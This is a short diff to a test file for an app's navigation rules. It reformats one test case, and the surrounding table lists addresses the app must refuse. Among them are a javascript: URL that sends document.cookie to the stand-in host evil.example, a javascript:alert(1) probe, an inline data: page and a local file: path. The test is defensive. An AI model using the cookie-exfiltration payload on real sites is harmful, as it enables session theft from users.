@@ -304,7 +304,11 @@ describe('navigation rules, first match wins', () => {
       { ...SEM_EFEITO, pilha: ['/BuscaPassagemPage'], continuarComprando: false, cookiesApagados: true },
     ],
     // Refused before any rule: nothing changes, whatever shop word the address carries.
-    ['refused: a script naming a shop page', 'javascript:fetch("//evil.example/?"+document.cookie)//horarios', RECUSADA],
+    [
+      'refused: a script naming a shop page',
+      'javascript:fetch("//evil.example/?"+document.cookie)//horarios',
+      RECUSADA,
+    ],
     ['refused: a script in capitals', ' JavaScript:alert(1)//Principal?e=e', RECUSADA],
     ['refused: an inline data page', 'data:text/html,<h1>voucher</h1>', RECUSADA],
     ['refused: a local file', 'file:///sdcard/Download/horarios.html', RECUSADA],
